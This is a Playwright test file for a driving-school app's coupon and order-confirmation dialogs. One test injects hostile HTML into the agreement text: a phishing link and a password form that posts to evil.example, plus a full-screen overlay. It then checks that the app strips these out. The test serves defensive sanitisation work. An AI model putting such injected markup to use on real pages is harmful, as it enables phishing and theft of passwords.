import { expect, test, type Page } from '@playwright/test';
import { shot, standIn, tapUntil, watchFaults } from './helpers';

// The coupon choosers and the order confirmation sheets in their showcase, on the stand-in's
// coupons and agreements.

const sheet = (page: Page) => page.getByTestId('coupon-sheet');

async function openGallery(page: Page) {
  await page.goto('/?gallery=order_sheets');
  await expect(page.getByTestId('open-coupon-v2')).toBeEnabled();
}

test.beforeEach(async ({ page }) => {
  await standIn.reset(page);
  page.on('pageerror', (e) => console.log('pageerror:', e.message));
});

test('enrolment coupons: 60 and 40 reach the price of 100, the other rows are capped, "确定" hands them back', async ({ page }) => {
  await openGallery(page);
  await page.getByTestId('open-coupon-v2').click();
  await expect(sheet(page)).toBeVisible();
  await expect(sheet(page).getByTestId('bottom-sheet-subtitle')).toHaveText('可使用多张优惠券哟~');

  const row = (id: number) => sheet(page).getByTestId('coupon-row-' + id);
  const mark = (id: number) => row(id).getByTestId('coupon-mark');
  await tapUntil(row(5301), () => expect(mark(5301)).toHaveAttribute('data-mark', 'checked', { timeout: 500 }));
  await tapUntil(row(5302), () => expect(mark(5302)).toHaveAttribute('data-mark', 'checked', { timeout: 500 }));
  for (const id of [5303, 5304, 5305]) await expect(mark(id)).toHaveAttribute('data-mark', 'grey');
  await shot(page, 'a_coupon_v2_capped');

  await tapUntil(row(5303), () => expect(page.getByText('优惠金额已达上限，无需再选优惠券。')).toBeVisible({ timeout: 500 }));
  await shot(page, 'a_coupon_v2_cap_toast');
  await expect(mark(5303)).toHaveAttribute('data-mark', 'grey');

  await tapUntil(sheet(page).getByTestId('coupon-confirm'), () => expect(sheet(page)).toHaveCount(0, { timeout: 1000 }));
  await expect(page.getByTestId('sheet-log')).toContainText('已选：5301,5302');
});

test('the safeguard agreement: unread it cannot be ticked; at its end it is ticked and submitted once', async ({ page }) => {
  await openGallery(page);
  await page.getByTestId('open-assurance').click();
  const dialog = page.getByTestId('order-sure-dialog');
  await expect(dialog).toBeVisible();
  await expect(dialog.getByTestId('agreement-box')).toContainText('第一条 保障范围');
  await expect(dialog.getByTestId('agreement-row-text')).toHaveText('请阅读完后再勾选同意“平台保障协议”');
  await shot(page, 'a_assurance_unread');

  await tapUntil(dialog.getByTestId('order-sure-submit'), () => expect(page.getByText('请阅读完后再勾选平台保障协议')).toBeVisible({ timeout: 500 }));
  await dialog.getByTestId('agreement-box').evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
  await expect(dialog.getByTestId('agreement-row-text')).toHaveText('我已阅读并同意“平台保障协议”');
  await tapUntil(dialog.getByTestId('order-sure-submit'), () => expect(dialog.getByTestId('order-sure-tip')).toHaveText('请先勾选后提交', { timeout: 500 }));
  await shot(page, 'a_assurance_tip');
  const tick = dialog.getByRole('checkbox', { name: '同意协议' });
  await tapUntil(dialog.getByTestId('agree-checkbox'), () => expect(tick).toHaveAttribute('aria-checked', 'true', { timeout: 500 }));
  await expect(dialog.getByTestId('order-sure-tip')).toHaveCount(0);
  await tapUntil(dialog.getByTestId('order-sure-submit'), () => expect(dialog).toHaveCount(0, { timeout: 1000 }));
  await expect(page.getByTestId('sheet-log')).toContainText('已同意保障协议');

  // Accepted on this device: the next enrolment asks nothing.
  const asked = (await standIn.journal(page, '/api/tools/agreement')).length;
  await page.getByTestId('open-assurance').click();
  await expect(page.getByTestId('order-sure-dialog')).toHaveCount(0);
  expect((await standIn.journal(page, '/api/tools/agreement')).length).toBe(asked);
});

test('the lesson agreement counts down before "确认并支付" works', async ({ page }) => {
  await openGallery(page);
  await page.getByTestId('open-drive-pay').click();
  const button = page.getByTestId('drive-order-sure-button');
  await expect(button).toHaveText('确认并支付（3s）');
  await expect(page.getByTestId('drive-order-project')).toHaveText('练车项目：科目二 倒车入库');
  await expect(button).toHaveText('确认并支付（2s）');
  await shot(page, 'a_drive_order_sure');
  // Inert while it counts (forced: Playwright would wait for it to become usable).
  await button.click({ force: true });
  await expect(button).toHaveText('确认并支付（1s）');
  await expect(page.getByTestId('drive-order-sure-dialog')).toBeVisible();
  await expect(button).toHaveText('确认并支付');
  await button.click();
  await expect(page.getByTestId('drive-order-sure-dialog')).toHaveCount(0);
  await expect(page.getByTestId('sheet-log')).toContainText('已确认下单');

  await page.getByTestId('open-drive-book').click();
  await expect(page.getByTestId('drive-order-sure-button')).toHaveText('确认并预约（3s）');
  // The agreement's flow picture is drawn, and fits inside the agreement box.
  const box = page.getByTestId('drive-agreement-box');
  const picture = box.locator('img[alt="练车流程"]');
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
  const [outer, inner] = [await box.boundingBox(), await picture.boundingBox()];
  expect(inner!.x).toBeGreaterThanOrEqual(outer!.x);
  expect(inner!.x + inner!.width).toBeLessThanOrEqual(outer!.x + outer!.width + 0.5);
});

test('a link in the booking agreement keeps the learner in the app; a fixed layer in it covers nothing', async ({ page }) => {
  const faults = watchFaults(page);
  await standIn.scenario(page, '/api/tools/agreement', {
    code: 0,
    msg: '',
    data: {
      id: 17,
      title: '订单确认须知',
      content:
        '<p>下单后请按约定时间到达练车地点。<a href="https://evil.example/phish" target="_blank">查看平台规则</a></p>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.6)">盖层</div>' +
        '<form action="https://evil.example/steal"><input type="password" name="pw"></form>',
    },
  });
  await openGallery(page);
  const before = page.url();
  await page.getByTestId('open-drive-pay').click();
  const sheet = page.getByTestId('drive-order-sure-dialog');
  await expect(sheet).toBeVisible();
  const box = sheet.getByTestId('drive-agreement-box');
  await expect(box).toContainText('查看平台规则');
  await expect(box.locator('a[href], form, input')).toHaveCount(0);
  expect(await box.getByText('盖层').evaluate((el) => getComputedStyle(el).position)).toBe('static');
  await box.getByText('查看平台规则').click();
  await expect(sheet).toBeVisible();
  expect(page.url()).toBe(before);
  expect(page.context().pages()).toHaveLength(1);
  // The countdown ends and the sheet's own button still works: nothing lies over it.
  const button = page.getByTestId('drive-order-sure-button');
  await expect(button).toHaveText('确认并支付', { timeout: 5000 });
  await shot(page, 'agreement_link_stays');
  await button.click();
  await expect(sheet).toHaveCount(0);
  await expect(page.getByTestId('sheet-log')).toContainText('已确认下单');
  expect(faults).toEqual([]);
});

test('the coupon dialogs: the visit coupons, the find-school award and the hand-over', async ({ page }) => {
  await openGallery(page);
  await page.getByTestId('open-visit').click();
  await expect(page.getByTestId('visit-coupon-total')).toHaveText('15.50');
  await expect(page.getByTestId('visit-coupon-row')).toHaveCount(2);
  await shot(page, 'a_visit_coupons');
  await page.getByTestId('visit-coupon-ok').click();
  await expect(page.getByTestId('visit-coupon-dialog')).toHaveCount(0);

  await page.getByTestId('open-find-school').click();
  await expect(page.getByTestId('find-school-amount')).toHaveText('50元');
  await shot(page, 'a_find_school_award');
  await page.getByTestId('find-school-coupon-close').click();

  await page.getByTestId('open-redemption').click();
  const dialog = page.getByTestId('coupon-redemption-dialog');
  await dialog.getByTestId('redemption-mobile').fill('1381234567');
  await tapUntil(dialog.getByTestId('redemption-confirm'), () => expect(page.getByText('手机号码格式错误，请重新输入')).toBeVisible({ timeout: 500 }));
  await shot(page, 'a_coupon_redemption');
  await dialog.getByTestId('redemption-mobile').fill('13812345678');
  await tapUntil(dialog.getByTestId('redemption-confirm'), () => expect(dialog).toHaveCount(0, { timeout: 1500 }));
  await expect(page.getByText('转赠成功')).toBeVisible();
  await expect(page.getByTestId('sheet-log')).toContainText('转赠结果：true');
  expect((await standIn.journal(page, '/v1tf/trainee/coupon/change-merchant-coupon-user')).map((e) => e.params)).toEqual([
    { mobile: '13812345678', coupon_id: 5101 },
  ]);
});
